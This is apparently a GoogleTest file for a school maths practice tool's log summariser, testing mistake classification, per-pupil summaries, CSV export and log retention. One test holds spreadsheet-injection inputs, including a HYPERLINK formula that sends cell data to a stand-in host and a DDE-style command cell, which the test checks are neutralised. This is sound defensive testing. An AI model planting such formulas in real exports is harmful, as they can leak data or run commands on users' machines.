// SPDX-FileCopyrightText: 2026 Messwirbel-Team
// SPDX-License-Identifier: GPL-3.0-or-later

#include <gtest/gtest.h>

#include <string>
#include <utility>
#include <vector>

#include "practicelog/summary.h"

namespace practicelog {
namespace {

// Each task's GameType is set to "<game type>, Dezimalbrüche", the way ReadLog fills it. With
// ended false the session has no End and is listed under Unended.
Session MakeSession(const std::string& token, Stamp start, std::vector<TaskRecord> tasks,
                    bool ended = true, const std::string& gameType = "verbinden") {
    Session s;
    s.FileName = LogFileName(token, start);
    s.Head = {token, start, gameType, "Dezimalbrüche", "++++---"};
    s.Tasks = std::move(tasks);
    for (TaskRecord& task : s.Tasks)
        task.GameType = gameType + ", Dezimalbrüche"; // as the reader fills it
    if (ended)
        s.End = EndRecord{start, 0, false};
    return s;
}

// A right task worth 1 point. Wrong gives the family, the answer given and the right answer.
TaskRecord Right(const std::string& family) {
    return {family, "1 m = ", "100 cm", "100 cm", true, 1, ""};
}

TaskRecord Wrong(const std::string& family, const std::string& answer, const std::string& right) {
    return {family, "? = ", answer, right, false, 0, ""};
}

// Classify takes the answer, the right answer, the family and the task text. The family and task
// let it check the factors between units the game uses.
TEST(Classify, MistakesByTheUnitsTheGameKnows) {
    struct Row {
        const char* answer;
        const char* right;
        const char* family;
        const char* task;
        Mistake kind;
    };
    const Row rows[] = {
        {"79,2 m²", "7,92 m²", "", "", Mistake::PowerOfTen}, // ×10 for an area
        {"7920 cm²", "79200 cm²", "", "", Mistake::PowerOfTen},
        {"0,0792", "7,92 m²", "", "", Mistake::PowerOfTen}, // the unit left out
        {"7.92 m³", "7920 m³", "", "", Mistake::PowerOfTen},
        // A wrong factor between neighbouring units, the sum no power of ten off.
        {"243 a", "2043 a", "Flächenmaße", "20 ha 43 a = ", Mistake::PowerOfTen},
        {"204 ha 3 a", "20 ha 43 a", "Flächenmaße", "2043 a = ", Mistake::PowerOfTen},
        {"330 min", "210 min", "Zeiten", "3 h 30 min = ", Mistake::PowerOfTen}, // 100 for 60
        {"7,92 m²", "7,92 dm²", "", "", Mistake::WrongUnit},
        {"7,92 m", "7,92 m²", "Flächenmaße", "", Mistake::WrongUnit}, // a length's unit
        {"20430 m²", "2043 a", "Flächenmaße", "20 ha 43 a = ", Mistake::PowerOfTen},
        {"204300 m²", "2043 a", "Flächenmaße", "20 ha 43 a = ", Mistake::WrongUnit},
        {"7,93 m²", "7,92 m²", "", "", Mistake::DigitSlip},
        {"7,29 m²", "7,92 m²", "", "", Mistake::DigitSlip}, // two swapped
        {"7029 g", "7092 g", "Massen", "7 kg 92 g = ", Mistake::DigitSlip},
        {"792 g", "7092 g", "Massen", "", Mistake::DigitSlip},              // one left out
        {"792 g", "7092 g", "Massen", "7 kg 92 g = ", Mistake::PowerOfTen}, // 7 kg = 700 g
        {"7,92 m²", "7,92 m²", "", "", Mistake::Other}, // same amount: judged wrong otherwise
        {"792 m 18 cm", "79 m 218 cm", "", "", Mistake::Other},
        {"0", "0,5 l", "", "", Mistake::Other},
        {"1 kg", "1000 g", "Massen", "1 kg = ", Mistake::WrongUnit}, // the task copied
        {"", "7,92 m²", "", "", Mistake::NoAnswer},
        {"   ", "7,92 m²", "", "", Mistake::NoAnswer},
        {"beknackte Eingabe", "7,92 m²", "", "", Mistake::Other},
        {"5 E", "5,5 €", "Geldbeträge", "", Mistake::Other},
        {"5,6 E", "5,5 €", "Geldbeträge", "", Mistake::DigitSlip},
    };
    // The streamed pair names the failing row.
    for (const Row& row : rows)
        EXPECT_EQ(Classify(row.answer, row.right, row.family, row.task), row.kind)
            << row.answer << " / " << row.right;
    EXPECT_EQ(MistakeText(Mistake::PowerOfTen), "Umrechnungszahl verwechselt");
    EXPECT_EQ(MistakeText(Mistake::DigitSlip), "Ziffer vertippt oder vertauscht");
}

TEST(Summarise, OneRowAKuerzelSortedByKuerzelNeverByPoints) {
    const Stamp monday{2026, 12, 14, 8, 0, 0}, tuesday{2026, 12, 15, 8, 0, 0};
    std::vector<Session> logs;
    // K07's Tuesday log comes before its Monday log here and has no end line.
    logs.push_back(MakeSession("K10", tuesday, {Right("Massen"), Right("Massen")}));
    logs.push_back(MakeSession("K07", tuesday, {Wrong("Flächenmaße", "79,2 m²", "7,92 m²")}, false,
                               "zerlegen"));
    logs.push_back(MakeSession("K07", monday,
                               {Right("Flächenmaße"), Wrong("Flächenmaße", "7920", "792 dm²"),
                                Wrong("Massen", "", "1 kg")}));
    const ClassSummary summary =
        Summarise(std::move(logs),
                  {{"z.mwlog", "kein Messwirbel-Protokoll"}, {"a.mwlog", "halb geschrieben"}});

    // K10 has 2 tasks, K07 has 4 with 1 right, so K07's share is 1 of 4, "25 %".
    EXPECT_EQ(summary.Sessions, 3);
    ASSERT_EQ(summary.Pupils.size(), 2u);
    const PupilSummary& k07 = summary.Pupils[0];
    EXPECT_EQ(k07.Token, "K07");
    EXPECT_EQ(summary.Pupils[1].Token, "K10");
    EXPECT_EQ(k07.All.Sessions, 2);
    EXPECT_EQ(k07.All.Tasks, 4);
    EXPECT_EQ(k07.All.Right, 1);
    // Flächenmaße has 3 tasks, spread over both of K07's sessions.
    EXPECT_EQ(k07.ByFamily.at("Flächenmaße").Tasks, 3);
    EXPECT_EQ(k07.ByFamily.at("Flächenmaße").Sessions, 2);
    EXPECT_EQ(k07.ByFamily.at("Massen").Sessions, 1);
    EXPECT_EQ(k07.ByGameType.at("zerlegen, Dezimalbrüche").Tasks, 1);
    EXPECT_EQ(k07.ByGameType.at("verbinden, Dezimalbrüche").Sessions, 1);
    // The wrong answers in the order of the sessions, Monday first.
    ASSERT_EQ(k07.Wrong.size(), 3u);
    EXPECT_EQ(k07.Wrong[0].Task.Answer, "7920");
    EXPECT_EQ(k07.Wrong[1].Kind, Mistake::NoAnswer);
    EXPECT_EQ(k07.Wrong[2].SessionStart, tuesday);
    // Two Flächenmaße answers are a power of ten off: 79,2 for 7,92 and 7920 for 792 dm². They
    // form one repeat with count 2. The empty Massen answer is NoAnswer and is not repeated.
    ASSERT_EQ(k07.Repeats.size(), 1u);
    EXPECT_EQ(k07.Repeats[0].Family, "Flächenmaße");
    EXPECT_EQ(k07.Repeats[0].Kind, Mistake::PowerOfTen);
    EXPECT_EQ(k07.Repeats[0].Count, 2);
    EXPECT_EQ(k07.Unended, std::vector<std::string>{"K07_2026-12-15_0800.mwlog"});
    EXPECT_EQ(ShareText(k07.All), "25 %");
    ASSERT_EQ(summary.Skipped.size(), 2u);
    // Skipped files are listed by name, so a.mwlog comes before z.mwlog.
    EXPECT_EQ(summary.Skipped[0].FileName, "a.mwlog");
}

TEST(Share, RoundsDownAndShowsADashWithoutTasks) {
    // Without tasks the share is a dash. Otherwise it rounds down: 999 of 1000 is 99.9 %, shown as
    // 99 %.
    EXPECT_EQ(ShareText({0, 0, 0}), "–");
    EXPECT_EQ(ShareText({3, 3, 1}), "100 %");
    EXPECT_EQ(ShareText({1000, 999, 1}), "99 %");
}

TEST(Csv, OneRowAKuerzelSessionAndFamilyWithTheDate) {
    std::vector<Session> logs;
    logs.push_back(MakeSession("K07", {2026, 12, 15, 9, 30, 0}, {Right("Zeiten")}));
    logs.push_back(
        MakeSession("K07", {2026, 12, 14, 8, 0, 0},
                    {Right("Massen"), Wrong("Massen", "1", "1000 g"), Right("Geld; Münzen")}));
    // The Monday session is given second but written first. "Geld; Münzen" contains the separator
    // and so is quoted.
    const std::string csv = ClassCsv(Summarise(std::move(logs), {}));
    // Sessions in their order, families in the game's, unknown names last.
    EXPECT_EQ(csv, "\xEF\xBB\xBF"
                   "Kürzel;Datum;Beginn;Datei;Größe;Aufgaben;richtig;falsch;Anteil richtig (%)\r\n"
                   "K07;2026-12-14;08:00;K07_2026-12-14_0800.mwlog;Massen;2;1;1;50\r\n"
                   "K07;2026-12-14;08:00;K07_2026-12-14_0800.mwlog;\"Geld; Münzen\";1;1;0;100\r\n"
                   "K07;2026-12-15;09:30;K07_2026-12-15_0930.mwlog;Zeiten;1;1;0;100\r\n");
}

TEST(Summarise, FamiliesInTheGamesOrderNotByTheAlphabet) {
    std::vector<Session> logs;
    logs.push_back(MakeSession("K07", {2026, 12, 14, 8, 0, 0},
                               {Right("Zeiten"), Right("Hohlmaße"), Right("Längenmaße"),
                                Right("Geldbeträge"), Right("Flächenmaße")}));
    const ClassSummary summary = Summarise(std::move(logs), {});
    std::vector<std::string> order;
    for (const auto& entry : summary.Pupils.at(0).ByFamily)
        order.push_back(entry.first);
    // Iterating ByFamily follows the game's order of the families, not the alphabet.
    EXPECT_EQ(order, (std::vector<std::string>{"Längenmaße", "Geldbeträge", "Zeiten", "Flächenmaße",
                                               "Hohlmaße"}));
}

TEST(Summarise, APeriodCountsOnlyItsDaysAndOnlyTheyMayBeDeleted) {
    std::vector<Session> logs;
    for (int day : {1, 10, 20})
        logs.push_back(MakeSession("K07", {2026, 9, day, 8, 0, 0}, {Right("Massen")}));
    SummaryOptions options;
    // From and To are both inclusive days, so only the log of 10 September is counted.
    options.From = Day{2026, 9, 10};
    options.To = Day{2026, 9, 10};
    const ClassSummary summary = Summarise(std::move(logs), {}, options);
    EXPECT_EQ(summary.Sessions, 1);
    EXPECT_EQ(summary.OutsidePeriod, 2);
    // Counted lists the file names of the counted logs only. Per the test name, only these may be
    // deleted.
    EXPECT_EQ(summary.Counted, std::vector<std::string>{"K07_2026-09-10_0800.mwlog"});
    EXPECT_EQ(summary.Pupils.at(0).Sessions.size(), 1u);
}

TEST(Summarise, DoubtsAboutALogAreNamedCopiesNotCounted) {
    const Stamp start{2026, 12, 14, 8, 0, 0};
    std::vector<Session> logs;
    logs.push_back(MakeSession("K07", start, {Right("Massen")}));
    Session copy = MakeSession("K07", start, {Right("Massen")});
    copy.FileName = "K07_2026-12-14_0800_2.mwlog";
    logs.push_back(copy);
    Session foreign = MakeSession("K07", {2026, 12, 15, 8, 0, 0}, {Right("Massen")});
    foreign.FileName = "K03_2026-12-15_0800.mwlog"; // written under another Kürzel
    logs.push_back(foreign);
    logs.push_back(MakeSession("K07", {2026, 12, 16, 8, 0, 0}, {Right("Massen")}));
    SummaryOptions options;
    // Owners maps each file name to an account. K03's file belongs to a different account from the
    // other K07 logs.
    options.Owners = {{"K07_2026-12-14_0800.mwlog", "k07"},
                      {"K07_2026-12-14_0800_2.mwlog", "k07"},
                      {"K03_2026-12-15_0800.mwlog", "k03"},
                      {"K07_2026-12-16_0800.mwlog", "k07"}};
    const ClassSummary summary = Summarise(std::move(logs), {}, options);
    // The copy (same start, suffix _2) is not counted. The other three are: the original, the
    // misnamed file and the day-16 log.
    EXPECT_EQ(summary.Sessions, 3);
    EXPECT_EQ(summary.Counted.size(), 3u);
    const std::vector<std::string>& doubts = summary.Pupils.at(0).Doubts;
    ASSERT_EQ(doubts.size(), 3u);
    EXPECT_EQ(doubts[0], "K07_2026-12-14_0800_2.mwlog: Kopie von K07_2026-12-14_0800.mwlog "
                         "(gleicher Beginn), nicht gezählt");
    // The misnamed file draws two doubts: one for its name and one for its account.
    EXPECT_EQ(doubts[1], "K03_2026-12-15_0800.mwlog: im Namen steht K03, in der Datei K07");
    EXPECT_EQ(doubts[2], "K03_2026-12-15_0800.mwlog: gehört einem anderen Benutzerkonto als die "
                         "übrigen Protokolle von K07");
}

// Whatever reaches a cell, a spreadsheet reads it as text: a formula's
// first character behind an apostrophe, CR and LF quoted.
TEST(Csv, ACellIsDataNeverAFormula) {
    // A cell starting with =, @, +, -, a tab or a CR gets an apostrophe in front and is quoted. A
    // CR elsewhere only forces the quotes. "Massen-1", whose hyphen is not first, stays as it is.
    const std::pair<const char*, const char*> cells[] = {
        {"=HYPERLINK(\"http://x.invalid/?\"&A1)", "\"'=HYPERLINK(\"\"http://x.invalid/?\"\"&A1)\""},
        {"@SUM(1+1)*cmd|x", "\"'@SUM(1+1)*cmd|x\""},
        {"+1+1", "\"'+1+1\""},
        {"-1", "\"'-1\""},
        {"\tTab", "\"'\tTab\""},
        {"\rCR", "\"'\rCR\""},
        {"Zeile\rgeteilt", "\"Zeile\rgeteilt\""},
        {"Massen-1", "Massen-1"},
    };
    for (const auto& [family, cell] : cells) {
        std::vector<Session> logs;
        logs.push_back(MakeSession("K07", {2026, 12, 14, 8, 0, 0}, {Right(family)}));
        const std::string csv = ClassCsv(Summarise(std::move(logs), {}));
        // The family cell lies between the file name's ".mwlog;" and the counts 1;1;0;100.
        EXPECT_NE(csv.find(".mwlog;" + std::string(cell) + ";1;1;0;100\r\n"), std::string::npos)
            << csv;
    }
}

// A log cut short is still counted, and the report says so.
TEST(Summary, ACutLogIsNamedWithItsCut) {
    std::vector<Session> logs;
    logs.push_back(MakeSession("K07", {2026, 12, 14, 8, 0, 0}, {Right("Massen")}));
    // Dropping the end and setting LastLineCut is what ReadLog leaves for a half last line.
    logs.back().End.reset();
    logs.back().LastLineCut = true;
    const ClassSummary summary = Summarise(std::move(logs), {});
    ASSERT_EQ(summary.Pupils.size(), 1u);
    EXPECT_EQ(summary.Pupils[0].All.Tasks, 1);
    ASSERT_EQ(summary.Pupils[0].Unended.size(), 1u);
    EXPECT_NE(summary.Pupils[0].Unended[0].find("(letzte Zeile abgeschnitten)"), std::string::npos);
}

TEST(Retention, ChoosesOnlyOurOwnLogsOfTheAgeAsked) {
    const std::vector<std::string> names = {
        "K07_2026-12-17_0805.mwlog",
        "K07_2026-12-10_0805.mwlog",
        "K08_2026-11-17_1000_2.mwlog",
        "K09_2025-12-31_2359.mwlog",
        "notes.txt",
        "K07_2026-12-10_0805.mwlog.bak",
    };
    const Day today{2026, 12, 17};
    using Names = std::vector<std::string>;
    // Only names that parse as logs count; notes.txt and the .bak file never do. 10 December is 7
    // days before 17 December, so it is chosen at 7 and not at 8.
    EXPECT_EQ(LogsOlderThan(names, today, 7),
              (Names{"K07_2026-12-10_0805.mwlog", "K08_2026-11-17_1000_2.mwlog",
                     "K09_2025-12-31_2359.mwlog"}));
    EXPECT_EQ(LogsOlderThan(names, today, 8),
              (Names{"K08_2026-11-17_1000_2.mwlog", "K09_2025-12-31_2359.mwlog"}));
    // An age of 0 chooses all four log names, today's included. At 400 none is chosen, since the
    // oldest (31 December 2025) is 351 days old.
    EXPECT_EQ(LogsOlderThan(names, today, 0).size(), 4u);
    EXPECT_EQ(LogsOlderThan(names, today, 400), Names{});
    // DayNumber counts days from 1970-01-01. 2024 has 29 February, so 28 February to 1 March is 2
    // days.
    EXPECT_EQ(DayNumber({1970, 1, 1}), 0);
    EXPECT_EQ(DayNumber({2024, 3, 1}) - DayNumber({2024, 2, 28}), 2); // a leap year
}

} // namespace
} // namespace practicelog
